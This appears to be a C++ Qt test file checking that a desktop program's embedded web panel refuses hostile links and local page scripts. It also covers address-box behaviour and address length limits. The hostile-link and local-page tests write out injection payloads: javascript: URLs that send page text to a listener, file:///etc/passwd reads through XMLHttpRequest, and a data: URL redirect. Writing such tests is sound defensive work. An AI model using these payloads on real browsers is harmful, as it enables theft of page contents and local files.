// What the web panel lets the browser open: a hostile link list, local pages
// that try to read files or leave for other schemes, long addresses, and the
// Enter key of the address box.

#include <QComboBox>
#include <QLineEdit>
#include <QSignalSpy>

#include "i18n/language_lines.h"
#include "web/address_history.h"
#include "web/address_rule.h"
#include "web_test_support.h"

using lumeira::ScriptedPlatform;
using namespace lumeira::uitest;
using namespace lumeira::webtest;

namespace {

std::string Refusal(ProgramDir& program, int line = lumeira::lang_line::kWebAddressRefused) {
  return program.Window().UiText(line);
}

// "http://127.0.0.1:port/path" of the listener that must hear nothing.
std::string Spot(const LocalHttpServer& listener, const std::string& path) {
  return listener.Site("x").substr(0, listener.Site("x").size() - 2) + path;
}

}  // namespace

class WebAddressTest : public QObject {
  Q_OBJECT

 private slots:
  void hostileLinkListOpensNothingAndSendsNothing();
  void localPagesReadNoFilesAndGoNowhereElse();
  void enterInTheAddressBoxGoesToTheAddress();
  void longAddressesNeitherWidenTheWindowNorReachTheBrowser();
};

void WebAddressTest::hostileLinkListOpensNothingAndSendsNothing() {
  LocalHttpServer listener;
  LocalHttpServer site;
  const std::string list = "Estudo\r\njavascript:fetch('" + Spot(listener, "/leak?") +
                           "'+encodeURIComponent(document.body.innerText))\r\n"
                           "Senhas\r\nfile:///etc/passwd\r\n"
                           "Dados\r\ndata:text/html,<script>location='" +
                           Spot(listener, "/data") +
                           "'</script>\r\n"
                           "Outro\r\n JavaScript:location='" +
                           Spot(listener, "/x") + "'\r\n";
  site.Serve("/m/links.txt", {200, list});
  ProgramDir program;
  AddPages(program);
  program.Write("mirrors.txt", site.Site("m") + "\r\n");
  program.platform.Connected = true;
  program.Start();
  QTRY_VERIFY_WITH_TIMEOUT(program.Child<QAction>("Link11")->isVisible(), 20000);

  // A help page (a local file) is shown, as when the hole was found.
  program.Trigger("English1");
  QVERIFY(LoadsPage(program, "/ajuda_i.html"));
  auto* box = program.Child<QComboBox>("ComboBox1");
  for (const char* item : {"Link11", "Link21", "Link31", "link41"}) {
    program.platform.ClearRecords();
    program.Trigger(item);
    const auto messages = program.platform.TextsOf(ScriptedPlatform::Kind::Message);
    QCOMPARE(messages.size(), 1u);
    QVERIFY2(messages[0].starts_with(Refusal(program)), messages[0].c_str());
    QVERIFY(!box->currentText().contains("script", Qt::CaseInsensitive));
  }
  // Typed into the address box, the same is refused and not kept.
  program.platform.ClearRecords();
  box->setEditText(
      QString::fromStdString("javascript:location='" + Spot(listener, "/typed") + "'"));
  program.Click("dlb");
  QCOMPARE(program.platform.TextsOf(ScriptedPlatform::Kind::Message).size(), 1u);
  QVERIFY(!program.Exists(lumeira::kAddressHistoryFileName));

  QTest::qWait(1500);
  QVERIFY(Browser(program)->Url().toString().endsWith("/ajuda_i.html"));
  QCOMPARE(listener.Requests(), std::vector<std::string>{});
}

void WebAddressTest::localPagesReadNoFilesAndGoNowhereElse() {
  LocalHttpServer listener;
  ProgramDir program;
  AddPages(program);
  // A program page whose script tries what a hostile one would: read a file
  // of the machine, send it away, then go to a file elsewhere.
  program.Write("ajuda_p.html",
                "<html><head><title>start</title></head><body><script>\n"
                "var verdict = 'blocked';\n"
                "try {\n"
                "  var x = new XMLHttpRequest();\n"
                "  x.open('GET', 'file:///etc/passwd', false); x.send();\n"
                "  if (x.responseText.indexOf('root') >= 0) verdict = 'read';\n"
                "} catch (e) {}\n"
                "function then(how) {\n"
                "  document.title = verdict + ' ' + how;\n"
                "  setTimeout(function() { location.href = 'file:///etc/passwd'; }, 0);\n"
                "}\n"
                "fetch('" +
                    Spot(listener, "/sent") +
                    "').then(function() { then('sent'); }, function() { then('kept'); });\n"
                    "</script></body></html>\n");
  program.Start();
  program.Trigger("Portugus1");
  QVERIFY(LoadsPage(program, "/ajuda_p.html"));
  QTRY_COMPARE_WITH_TIMEOUT(Browser(program)->Title(), QString("blocked kept"), kPageLoad);
  // The engine refuses the way out and says so in the status bar.
  QTRY_VERIFY_WITH_TIMEOUT(
      program.Window().StatusText(lumeira::StatusPanel::Summary).starts_with(Refusal(program)),
      10000);
  QVERIFY(Browser(program)->Url().toString().endsWith("/ajuda_p.html"));
  QCOMPARE(listener.Requests(), std::vector<std::string>{});
}

void WebAddressTest::enterInTheAddressBoxGoesToTheAddress() {
  LocalHttpServer server;
  server.Serve("/one/", {200, "<html><body>one</body></html>"});
  server.Serve("/two/", {200, "<html><body>two</body></html>"});
  ProgramDir program;
  AddPages(program);
  program.platform.Connected = true;
  program.Start();
  program.OpenMenu("Internet1");
  auto* box = program.Child<QComboBox>("ComboBox1");
  // The keys go to the box, the control the keyboard gives them to.
  box->setEditText(QString::fromStdString(server.Site("one")));
  const auto asked = [&](const std::string& path) {
    const auto requests = server.Requests();
    return std::count(requests.begin(), requests.end(), path);
  };
  QTest::keyClick(box, Qt::Key_Return);
  QVERIFY(LoadsPage(program, "/one/"));
  QTRY_COMPARE_WITH_TIMEOUT(asked("/one/"), 1, kPageLoad);
  box->setEditText(QString::fromStdString(server.Site("two")));
  // Typed while the first page may still be on its way: the engine can show
  // that one after the second was asked for; the browser asks again.
  QTest::keyClick(box, Qt::Key_Enter, Qt::KeypadModifier);
  QVERIFY(LoadsPage(program, "/two/"));
  QTRY_COMPARE_WITH_TIMEOUT(Browser(program)->Title().endsWith("/two/"), true, kPageLoad);
  QTRY_VERIFY_WITH_TIMEOUT(asked("/two/") >= 1, kPageLoad);
  // Each was opened once and recorded, the latest first.
  QTest::qWait(300);
  QCOMPARE(asked("/one/"), 1);
  QVERIFY(asked("/two/") >= 1);
  QCOMPARE(lumeira::ReadAddressHistory(program.AppDir()),
           (std::vector<std::string>{server.Site("two"), server.Site("one")}));
}

void WebAddressTest::longAddressesNeitherWidenTheWindowNorReachTheBrowser() {
  const std::string longest = "long.example/" + std::string(lumeira::kAddressLengthLimit - 13, 'a');
  ProgramDir program;
  AddPages(program);
  program.Write(lumeira::kAddressHistoryFileName,
                "short.example\r\n" + std::string(100000, 'x') + "\r\nhttp://" + longest +
                    "\r\nhttp://over.example/" + std::string(3000, 'b') + "\r\n");
  program.Start();
  program.Trigger("English1");
  QVERIFY(LoadsPage(program, "/ajuda_i.html"));
  auto* box = program.Child<QComboBox>("ComboBox1");
  QCOMPARE(box->count(), 2);
  QCOMPARE(box->itemText(0).toStdString(), longest);
  QCOMPARE(box->itemText(1), QString("short.example"));
  // The box, and with it the window, keeps a size of its own.
  QVERIFY2(box->sizeHint().width() < 600, QByteArray::number(box->sizeHint().width()));
  QVERIFY2(program.Window().minimumSizeHint().width() < 1400,
           QByteArray::number(program.Window().minimumSizeHint().width()));

  // A typed address over the limit is refused, not opened, not kept.
  const std::string history = program.Read(lumeira::kAddressHistoryFileName);
  box->setEditText(QString::fromStdString("http://over.example/" + std::string(3000, 'c')));
  QTest::keyClick(box, Qt::Key_Return);
  const auto messages = program.platform.TextsOf(ScriptedPlatform::Kind::Message);
  QCOMPARE(messages.size(), 1u);
  QVERIFY(messages[0].starts_with(Refusal(program, lumeira::lang_line::kWebAddressTooLong)));
  QTest::qWait(300);
  QVERIFY(Browser(program)->Url().toString().endsWith("/ajuda_i.html"));
  QCOMPARE(program.Read(lumeira::kAddressHistoryFileName), history);
}

static RegisterTests<WebAddressTest> registered;

#include "web_address_test.moc"
